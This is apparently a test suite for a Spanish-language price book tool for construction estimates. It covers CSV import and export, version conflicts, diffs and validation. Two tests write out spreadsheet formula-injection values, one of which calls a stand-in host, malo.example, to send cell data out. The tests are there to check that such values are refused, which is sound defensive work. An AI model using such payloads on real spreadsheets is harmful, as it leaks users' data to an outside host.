// The price book as an operator meets it with a real spreadsheet: formula cells, a colleague's
// change made after an export, oversized files, spreadsheet formats, material prices, recipes and
// adjustments by part.
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';

import { materials } from '@contract';
import { MAX_FILE_BYTES, MAX_ROWS, SHOWN_REFUSALS } from '../src/prices/fileChecks';
import { dbEnv, startService, type TestService } from './helpers';
import { pricesOn } from './priceCommands';

const RECHECK_MS = 1000;

describe('price book mends', () => {
  let s: TestService;
  let token: string;
  let database: Record<string, string>;

  const prices = (...args: string[]) => pricesOn(database, ...args);
  const exported = async (...args: string[]) => {
    const r = await prices('export', ...args);
    assert.equal(r.code, 0, r.err);
    return r.out;
  };
  const file = (name: string, content: string | Uint8Array) => {
    const p = path.join(s.dir, name);
    fs.writeFileSync(p, content);
    return p;
  };
  const rowsOf = (csv: string) =>
    csv
      .replace(/^\ufeff/, '')
      .split('\r\n')
      .filter(Boolean);
  const csvOf = (rows: string[]) => `\ufeff${rows.join('\r\n')}\r\n`;
  const catalogue = async () => {
    await new Promise((resolve) => setTimeout(resolve, RECHECK_MS + 50));
    const r = await s.post('/api/materials/list/all', {}, token);
    assert.equal(r.status, 200);
    return materials.list.reply.parse(r.body);
  };

  before(async () => {
    s = await startService();
    database = await dbEnv(s.dir);
    token = await s.signIn('socio@velta.test');
  });
  after(() => s.close());

  test('a formula in a new activity is refused; one already in the book goes out harmless and back', async () => {
    const rows = rowsOf(await exported());
    const [category, , unit, zone] = rows[1].split(';');
    const formula = '=HYPERLINK("http://malo.example/?d="&A1;"Ver precios")';
    const r = await prices(
      'import',
      file(
        'formula.csv',
        csvOf([rows[0], `${category};"${formula.replace(/"/g, '""')}";${unit};${zone};100;;`])
      ),
      '--note',
      'x'
    );
    assert.equal(r.code, 1);
    assert.match(
      r.err,
      /^Línea 2: el nombre de la actividad nueva empieza con =, \+, - o @ y una planilla lo tomaría como fórmula/m
    );
    for (const sign of ['+', '-', '@'])
      assert.match(
        (
          await prices(
            'import',
            file('signo.csv', csvOf([rows[0], `${category};${sign}Tarea;${unit};${zone};100;;`])),
            '--note',
            'x'
          )
        ).err,
        /como fórmula/
      );

    // A name that came in before the check: the export neutralises it, the import reads it back.
    await s.run(`UPDATE activities SET name = ? WHERE id = 1`, '=SUMA(1;2)');
    const out = await exported();
    assert.ok(out.includes(`;"'=SUMA(1;2)";`), 'written behind an apostrophe');
    assert.ok(!/;=SUMA/.test(out));
    const back = await prices('import', file('vuelta.csv', out), '--note', 'Ida y vuelta');
    assert.equal(back.code, 0, back.err);
    assert.match(back.out, /Ningún precio cambia/);
    await s.run(`UPDATE activities SET name = ? WHERE id = 1`, 'Limpieza y nivelación del terreno');
  });

  test("a file exported before a colleague's +4 % lists the prices it would revert and is refused", async () => {
    const old = await exported();
    const up = await prices(
      'adjust',
      '--percent',
      '4',
      '--zone',
      'NEA',
      '--note',
      'ICC colega',
      '--by',
      'Colega'
    );
    assert.equal(up.code, 0, up.err);
    const version = /Guardado como versión (\d+)/.exec(up.out)![1];
    assert.match(rowsOf(old)[1], /;0$/, 'the old file names the version it came from');

    // The operator changes one AMBA price in the old file and imports it.
    const rows = rowsOf(old);
    const i = rows.findIndex(
      (r, n) => n > 0 && r.split(';')[3] === 'AMBA' && r.split(';')[4] !== ''
    );
    const cells = rows[i].split(';');
    cells[4] = '9999';
    rows[i] = cells.join(';');
    const stale = file('viejo.csv', csvOf(rows));
    const r = await prices('import', stale, '--note', 'Mis cambios');
    assert.equal(r.code, 1);
    assert.match(
      r.err,
      new RegExp(
        `El archivo salió de la versión 0 y la base ya va por la ${version}: importarlo volvería atrás \\d+ precios cambiados después:`
      )
    );
    assert.match(r.err, /· NEA: .*\$ [\d.]+ → \$ [\d.]+/);
    assert.match(r.err, /… y \d+ precios más\./);
    assert.match(r.err, /repetí con --overwrite para pisarlos/);
    assert.ok(!/· AMBA:/.test(r.err), 'the row the operator changed is no conflict');
    assert.equal(rowsOf(await exported())[i].split(';')[4] === '9999', false, 'nothing changed');

    // A fresh export carries the new version and imports without complaint.
    const fresh = rowsOf(await exported());
    assert.match(fresh[1], new RegExp(`;${version}$`));
    const ok = await prices('import', file('nuevo.csv', csvOf(fresh)), '--note', 'Sin cambios');
    assert.equal(ok.code, 0, ok.err);

    // --overwrite applies the old file: the colleague's prices go back, as asked.
    const forced = await prices('import', stale, '--note', 'Pisando', '--overwrite');
    assert.equal(forced.code, 0, forced.err);
    assert.equal(rowsOf(await exported())[i].split(';')[4], '9999');
    const undo = await prices('rollback', version, '--note', 'Deshacer');
    assert.equal(undo.code, 0, undo.err);
  });

  test('prices diff V lists each changed price: activity, zone, field, before, after', async () => {
    const up = await prices(
      'adjust',
      '--labour',
      '10',
      '--zone',
      'Cuyo',
      '--category',
      'Pintura',
      '--note',
      'Pintores'
    );
    assert.equal(up.code, 0, up.err);
    const version = /Guardado como versión (\d+)/.exec(up.out)![1];
    const r = await prices('diff', version);
    assert.equal(r.code, 0, r.err);
    const lines = r.out.split('\n');
    assert.match(
      lines[0],
      new RegExp(`^Versión ${version} \\(ajuste del .*: Pintores\\) frente a la versión \\d+:$`)
    );
    assert.match(lines[1], /^Actividad\s+Zona\s+Campo\s+Antes\s+Después$/);
    assert.match(
      r.out,
      /^Pintura › Látex interior \(m²\)\s+Cuyo\s+mano de obra\s+\$ 3\.700\s+\$ 4\.070$/m
    );
    assert.ok(
      lines.slice(2).every((l) => /Pintura › .*Cuyo\s+mano de obra/.test(l)),
      r.out
    );
    assert.match((await prices('diff', '0')).out, /es la de partida/);
    assert.match((await prices('diff', '999')).err, /No existe la versión 999/);
  });

  test('oversized files, spreadsheets, empty files and broken quotes are named for what they are', async () => {
    const header = rowsOf(await exported())[0];
    const big = file('grande.csv', Buffer.alloc(MAX_FILE_BYTES + 1, '\n'));
    assert.match(
      (await prices('import', big, '--note', 'x')).err,
      /pesa 5,0 MB y el máximo es 5,0 MB/
    );
    const blank = file(
      'filas.csv',
      csvOf([header, ...Array.from({ length: MAX_ROWS + 1 }, () => ';;;;;;')])
    );
    assert.match((await prices('import', blank, '--note', 'x')).err, /más de 50\.000 filas/);
    const zip = file('precios.xlsx', new Uint8Array([0x50, 0x4b, 0x03, 0x04, 0x14, 0, 0, 0]));
    assert.match((await prices('import', zip, '--note', 'x')).err, /guardalo como CSV/);
    assert.match((await prices('import', file('vacio.csv', ''), '--note', 'x')).err, /está vacío/);
    const rows = rowsOf(await exported());
    rows[49] = rows[49].replace(';', ';"');
    const quote = file('comilla.csv', csvOf(rows));
    assert.match(
      (await prices('import', quote, '--note', 'x')).err,
      /no es un CSV válido \(línea 50\)/
    );
  });

  test('a thousand repeated rows print the first refusals and a count of the rest', async () => {
    const rows = rowsOf(await exported());
    const r = await prices(
      'import',
      file('repes.csv', csvOf([rows[0], ...Array.from({ length: 1000 }, () => rows[1])])),
      '--note',
      'x'
    );
    assert.equal(r.code, 1);
    const refusals = r.err.split('\n').filter((l) => l.startsWith('Línea '));
    assert.equal(refusals.length, SHOWN_REFUSALS);
    assert.match(r.err, new RegExp(`… y ${999 - SHOWN_REFUSALS} filas rechazadas más\\.`));
    assert.match(r.err, /Se rechazaron 999 filas de 1000/);
  });

  test('a repeated --zone and an unknown option are refused in Spanish', async () => {
    const cases: [string[], RegExp][] = [
      [['export', '--zone', 'AMBA', '--zone', 'NOA'], /^--zone va una sola vez \(vino 2 veces\)/],
      [['adjust', '--percent', '3', '--percent', '4', '--note', 'x'], /^--percent va una sola vez/],
      [['export', '--zona', 'AMBA'], /^No conozco la opción --zona\./],
      [['adjust', '--note'], /^Falta el valor de --note\./],
      [['adjust', '--labour', 'seis', '--note', 'x'], /^--labour debe ser un porcentaje/],
      [['export', 'todo'], /exporta actividades, materiales, recetas/],
    ];
    for (const [args, message] of cases) {
      const r = await prices(...args);
      assert.equal(r.code, 1, args.join(' '));
      assert.match(r.err, message, args.join(' '));
    }
  });

  test('material prices: exported per pack and zone, imported, and moved by --materials alone', async () => {
    const rows = rowsOf(await exported('materiales'));
    assert.equal(rows[0], 'Material;Presentación;Zona;Precio;Versión');
    const i = rows.findIndex((r) => r.startsWith('Cemento portland;bolsa de 50 kg;AMBA;'));
    assert.ok(i > 0);
    rows[i] = 'Cemento portland;bolsa de 50 kg;AMBA;16.250,50;' + rows[i].split(';')[4];
    const r = await prices(
      'import',
      file('materiales.csv', csvOf(rows)),
      '--note',
      'Lista corralón'
    );
    assert.equal(r.code, 0, r.err);
    assert.match(r.out, /1 precio de material cambió/);
    const cement = (await catalogue()).materials.find((m) => m.name === 'Cemento portland')!;
    const bag = cement.packs.find((p) => p.name === 'bolsa de 50 kg')!;
    assert.equal(bag.prices.find((p) => p.zone_id === 1)?.price, 16250.5);

    const bad = [
      rows[0],
      'Cemento portland;bolsa de 40 kg;AMBA;100;',
      'Granito;m³;AMBA;100;',
      'Cal hidráulica;bolsa de 25 kg;AMBA;;',
    ];
    const refused = await prices('import', file('materiales-malos.csv', csvOf(bad)), '--note', 'x');
    assert.match(
      refused.err,
      /Línea 2: «Cemento portland» no se vende en «bolsa de 40 kg» \(presentaciones: bolsa de 50 kg, bolsa de 25 kg\)/
    );
    assert.match(refused.err, /Línea 3: el material «Granito» no existe/);
    assert.match(refused.err, /Línea 4: falta el precio/);

    // Labour +6 %, materials +8,5 %, equipment as it is, in one run.
    const activitiesBefore = rowsOf(await exported('actividades', '--zone', 'AMBA'));
    const packsBefore = rowsOf(await exported('materiales', '--zone', 'AMBA'));
    const up = await prices(
      'adjust',
      '--labour',
      '6',
      '--materials',
      '8,5',
      '--zone',
      'AMBA',
      '--note',
      'Paritaria y corralón'
    );
    assert.equal(up.code, 0, up.err);
    assert.match(
      up.out,
      /^Ajuste mano de obra \+6 %, materiales \+8,5 %, equipos sin cambio · zona AMBA · todas las categorías/
    );
    const raise = (text: string, tenths: number) => {
      if (text === '') return '';
      const cents = Math.round(Number(text.replace(',', '.')) * 100);
      return String(Math.floor((cents * (1000 + tenths) + 50_000) / 100_000));
    };
    const activitiesAfter = rowsOf(await exported('actividades', '--zone', 'AMBA'));
    activitiesBefore.slice(1).forEach((row, n) => {
      const b = row.split(';');
      const a = activitiesAfter[n + 1].split(';');
      assert.equal(a[4], raise(b[4], 60), `labour ${row}`);
      assert.equal(a[5], raise(b[5], 85), `materials ${row}`);
      assert.equal(a[6], b[6], `equipment ${row}`);
    });
    const packsAfter = rowsOf(await exported('materiales', '--zone', 'AMBA'));
    packsBefore.slice(1).forEach((row, n) => {
      assert.equal(packsAfter[n + 1].split(';')[3], raise(row.split(';')[3], 85), row);
    });
  });

  test('recipes: exported, changed and imported; a row naming no material is refused', async () => {
    const rows = rowsOf(await exported('recetas'));
    assert.equal(rows[0], 'Categoría;Actividad;Unidad;Material o mezcla;Cantidad;Desperdicio %');
    assert.ok(rows.includes('Mampostería;Ladrillo hueco de 12;m²;Ladrillo hueco 12×18×33;16;5'));
    assert.ok(
      rows.includes('Mampostería;Ladrillo hueco de 12;m²;Mortero de asiento 1/4:1:4;0,02;5')
    );
    assert.ok(rows.includes('Movimiento de suelos;Excavación de zanjas para cimientos;m³;;;'));

    const same = await prices('import', file('recetas.csv', csvOf(rows)), '--note', 'Igual');
    assert.equal(same.code, 0, same.err);
    assert.match(same.out, /Ninguna receta cambia/);

    const edited = rows.map((r) =>
      r === 'Mampostería;Ladrillo hueco de 12;m²;Ladrillo hueco 12×18×33;16;5'
        ? 'Mampostería;Ladrillo hueco de 12;m²;Ladrillo hueco 12×18×33;16,5;7'
        : r
    );
    const r = await prices(
      'import',
      file('recetas2.csv', csvOf(edited)),
      '--note',
      'Más desperdicio'
    );
    assert.equal(r.code, 0, r.err);
    assert.match(r.out, /1 receta cambió/);
    const c = await catalogue();
    const brick = c.materials.find((m) => m.name === 'Ladrillo hueco 12×18×33')!;
    const line = c.recipes
      .flatMap((x) => x.lines)
      .find((l) => 'material_id' in l && l.material_id === brick.id);
    assert.deepEqual([line?.quantity, line?.waste], [16.5, 7]);

    const bad = [
      rows[0],
      'Mampostería;Ladrillo hueco de 12;m²;Granito;1;0',
      'Mampostería;Ladrillo hueco de 12;m²;Cemento portland;0.5;0',
      'Mampostería;Tarea que no existe;m²;Cemento portland;1;0',
      'Mampostería;Ladrillo hueco de 12;m³;Cemento portland;1;0',
      'Mampostería;"=HYPERLINK(""x"")";m²;Cemento portland;1;0',
    ];
    const refused = await prices('import', file('recetas-malas.csv', csvOf(bad)), '--note', 'x');
    assert.equal(refused.code, 1);
    assert.match(refused.err, /Línea 2: el material o la mezcla «Granito» no existe/);
    assert.match(refused.err, /Línea 3: cantidad: «0\.5» lleva punto decimal: escribí 0,5/);
    assert.match(
      refused.err,
      /Línea 4: la actividad «Tarea que no existe» no existe en «Mampostería»/
    );
    assert.match(refused.err, /Línea 5: «Ladrillo hueco de 12» se mide en m², no en m³/);
    assert.match(refused.err, /Línea 6: la actividad empieza con =, \+, - o @/);
    assert.match(refused.err, /no se cambió ninguna receta/);
  });
});
